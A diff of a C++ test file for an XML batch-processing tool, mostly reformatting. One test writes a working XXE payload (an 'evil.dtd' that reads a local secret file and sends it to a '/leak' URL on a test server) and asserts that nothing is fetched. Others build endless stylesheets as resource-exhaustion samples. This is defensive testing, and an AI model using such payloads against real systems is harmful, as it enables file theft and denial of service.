@@ -24,8 +24,10 @@ std::string Settings(const std::string& units, const std::string& task = "",
 
 std::string SchematronUnit(const fs::path& folder, const std::string& schema) {
   return "<batch_unit type='validation' validator='Schematron'><folder_settings folder='" +
-         folder.string() + "'/><file_extensions><extension>xml</extension></file_extensions>"
-         "<schematron_settings schema='" + schema + "'/></batch_unit>";
+         folder.string() +
+         "'/><file_extensions><extension>xml</extension></file_extensions>"
+         "<schematron_settings schema='" +
+         schema + "'/></batch_unit>";
 }
 
 std::string XMLToJSONUnit(const fs::path& folder, const fs::path& output,
@@ -33,13 +35,14 @@ std::string XMLToJSONUnit(const fs::path& folder, const fs::path& output,
   return "<batch_unit type='xml2json' output_folder='" + output.string() +
          "' overwrite='true'><folder_settings folder='" + folder.string() +
          "'/><file_extensions><extension>xml</extension></file_extensions><parameters "
-         "transform-xsl='" + stylesheet + "'/></batch_unit>";
+         "transform-xsl='" +
+         stylesheet + "'/></batch_unit>";
 }
 
 std::string TransformTask(const std::string& input, const std::string& stylesheet,
                           const std::string& output) {
-  return "<task type='transformxsl'><parameters input='" + input + "' stylesheet='" +
-         stylesheet + "' output='" + output + "'/></task>";
+  return "<task type='transformxsl'><parameters input='" + input + "' stylesheet='" + stylesheet +
+         "' output='" + output + "'/></task>";
 }
 
 constexpr const char* kCopyStylesheet =
@@ -106,8 +109,8 @@ TEST_F(QuorriJavaBatch, SchematronVerdictsInTheLog) {
              "context='item'><extends rule='base'/></rule></pattern></schema>",
        "false false", "which is not an abstract rule of the same pattern"},
       {"subordinate documents",
-       iso + "<pattern documents='@href'><rule context='item'/></pattern></schema>",
-       "false false", "subordinate documents are not supported"},
+       iso + "<pattern documents='@href'><rule context='item'/></pattern></schema>", "false false",
+       "subordinate documents are not supported"},
   };
   fs::create_directories(dir_ / "docs");
   WriteWholeFile(dir_ / "docs" / "doc.xml", "<items><item id='1'/></items>");
@@ -117,8 +120,8 @@ TEST_F(QuorriJavaBatch, SchematronVerdictsInTheLog) {
     fs::remove(dir_ / "log.xml");
     const QuorriResult r = Run();
     const std::string log = Log();
-    EXPECT_EQ(Verdict(log, (dir_ / "docs" / "doc.xml").string()), c.verdict)
-        << c.name << "\n" << log << r.err;
+    EXPECT_EQ(Verdict(log, (dir_ / "docs" / "doc.xml").string()), c.verdict) << c.name << "\n"
+                                                                             << log << r.err;
     EXPECT_NE(log.find(c.logged), std::string::npos) << c.name << "\n" << log;
   }
 }
@@ -133,9 +136,12 @@ TEST_F(QuorriJavaBatch, DocumentsOfTheJavaRoadsFetchNothing) {
   ASSERT_TRUE(server.running());
   const std::string leak = server.Url("/leak");
   WriteWholeFile(dir_ / "site" / "evil.dtd",
-                 "<!ENTITY % secret SYSTEM 'file://" + (dir_ / "secret.txt").string() + "'>\n"
-                 "<!ENTITY % define \"<!ENTITY &#37; send SYSTEM '" + leak + "2?%secret;'>\">\n"
-                 "%define;\n%send;\n");
+                 "<!ENTITY % secret SYSTEM 'file://" + (dir_ / "secret.txt").string() +
+                     "'>\n"
+                     "<!ENTITY % define \"<!ENTITY &#37; send SYSTEM '" +
+                     leak +
+                     "2?%secret;'>\">\n"
+                     "%define;\n%send;\n");
   WriteWholeFile(dir_ / "copy.xsl", kCopyStylesheet);
   WriteWholeFile(dir_ / "report.sch",
                  "<schema xmlns='http://purl.oclc.org/dsdl/schematron'><pattern><rule "
@@ -176,15 +182,15 @@ TEST_F(QuorriJavaBatch, DocumentsOfTheJavaRoadsFetchNothing) {
     fs::create_directories(dir_ / "in");
     fs::create_directories(dir_ / "json");
     WriteWholeFile(dir_ / "in" / "doc.xml", d.text);
-    const std::string stylesheet = std::string(d.name).rfind("document()", 0) == 0 ? "load.xsl"
-                                                                                    : "copy.xsl";
+    const std::string stylesheet =
+        std::string(d.name).rfind("document()", 0) == 0 ? "load.xsl" : "copy.xsl";
     // One batch takes the document down all three roads: the Schematron
     // unit, XML to JSON with the stylesheet first, and the task.
     fs::remove(dir_ / "out.xml");
-    WriteWholeFile(dir_ / "s.xml",
-                   Settings(SchematronUnit(dir_ / "in", "report.sch") +
-                                XMLToJSONUnit(dir_ / "in", dir_ / "json", (dir_ / stylesheet).string()),
-                            TransformTask("in/doc.xml", stylesheet, "out.xml")));
+    WriteWholeFile(dir_ / "s.xml", Settings(SchematronUnit(dir_ / "in", "report.sch") +
+                                                XMLToJSONUnit(dir_ / "in", dir_ / "json",
+                                                              (dir_ / stylesheet).string()),
+                                            TransformTask("in/doc.xml", stylesheet, "out.xml")));
     const QuorriResult r = Run();
     EXPECT_EQ(ReadWholeFile(dir_ / "out.xml").find("TOPSECRET"), std::string::npos) << r.err;
     EXPECT_EQ(r.err.find("never over the network") != std::string::npos, d.taskRefuses) << r.err;
@@ -197,11 +203,9 @@ TEST_F(QuorriJavaBatch, DocumentsOfTheJavaRoadsFetchNothing) {
     const std::string conversion = log.substr(split);
     EXPECT_EQ(schematron.find("Text: TOPSECRET") != std::string::npos, d.schematronReadsSecret)
         << log;
-    EXPECT_EQ(schematron.find("never over the network") != std::string::npos,
-              d.schematronRefuses)
+    EXPECT_EQ(schematron.find("never over the network") != std::string::npos, d.schematronRefuses)
         << log;
-    EXPECT_EQ(conversion.find("never over the network") != std::string::npos, d.taskRefuses)
-        << log;
+    EXPECT_EQ(conversion.find("never over the network") != std::string::npos, d.taskRefuses) << log;
   }
   for (const std::string& request : server.Requests()) ADD_FAILURE() << request;
 }
@@ -215,21 +219,24 @@ TEST_F(QuorriJavaBatch, RunawayStylesheetsEndWithOneLine) {
       "<xsl:stylesheet version='2.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform' "
       "xmlns:f='urn:f'>";
   WriteWholeFile(dir_ / "endless.xsl",
-                 head + "<xsl:template match='/'><xsl:value-of select='sum(for $i in 1 to "
-                        "2000000000, $j in 1 to 2000000000 return $i * $j)'/></xsl:template>"
-                        "</xsl:stylesheet>");
+                 head +
+                     "<xsl:template match='/'><xsl:value-of select='sum(for $i in 1 to "
+                     "2000000000, $j in 1 to 2000000000 return $i * $j)'/></xsl:template>"
+                     "</xsl:stylesheet>");
   // A template that calls itself last, for ever, from a count of the input:
   // only the transformation runs it.
   WriteWholeFile(dir_ / "endless-run.xsl",
-                 head + "<xsl:template match='/'><xsl:call-template name='loop'><xsl:with-param "
-                        "name='n' select='count(//*)'/></xsl:call-template></xsl:template>"
-                        "<xsl:template name='loop'><xsl:param name='n'/><xsl:call-template "
-                        "name='loop'><xsl:with-param name='n' select='$n + 1'/>"
-                        "</xsl:call-template></xsl:template></xsl:stylesheet>");
+                 head +
+                     "<xsl:template match='/'><xsl:call-template name='loop'><xsl:with-param "
+                     "name='n' select='count(//*)'/></xsl:call-template></xsl:template>"
+                     "<xsl:template name='loop'><xsl:param name='n'/><xsl:call-template "
+                     "name='loop'><xsl:with-param name='n' select='$n + 1'/>"
+                     "</xsl:call-template></xsl:template></xsl:stylesheet>");
   WriteWholeFile(dir_ / "deep.xsl",
-                 head + "<xsl:function name='f:deep'><xsl:param name='n'/><xsl:sequence "
-                        "select='1 + f:deep($n + 1)'/></xsl:function><xsl:template match='/'>"
-                        "<xsl:value-of select='f:deep(0)'/></xsl:template></xsl:stylesheet>");
+                 head +
+                     "<xsl:function name='f:deep'><xsl:param name='n'/><xsl:sequence "
+                     "select='1 + f:deep($n + 1)'/></xsl:function><xsl:template match='/'>"
+                     "<xsl:value-of select='f:deep(0)'/></xsl:template></xsl:stylesheet>");
   WriteWholeFile(dir_ / "in.xml", "<r/>");
   fs::create_directories(dir_ / "docs");
   WriteWholeFile(dir_ / "docs" / "good.xml", "<a/>");
@@ -288,8 +295,9 @@ TEST_F(QuorriJavaBatch, JavaUnderAnAddressSpaceLimit) {
   };
   for (const Case& c : cases) {
     fs::remove(dir_ / "log.xml");
-    const QuorriResult r = RunQuorriProgram(testsupport::QuorriPlainProgram(), {"s.xml"},
-                                            dir_.path(), nullptr, {"/usr/bin/prlimit", c.limit, "--"});
+    const QuorriResult r =
+        RunQuorriProgram(testsupport::QuorriPlainProgram(), {"s.xml"}, dir_.path(), nullptr,
+                         {"/usr/bin/prlimit", c.limit, "--"});
     const std::string log = Log();
     EXPECT_EQ(r.status, 0) << c.limit << "\n" << r.err;
     EXPECT_NE(log.find(c.logged), std::string::npos) << c.limit << "\n" << log << r.err;
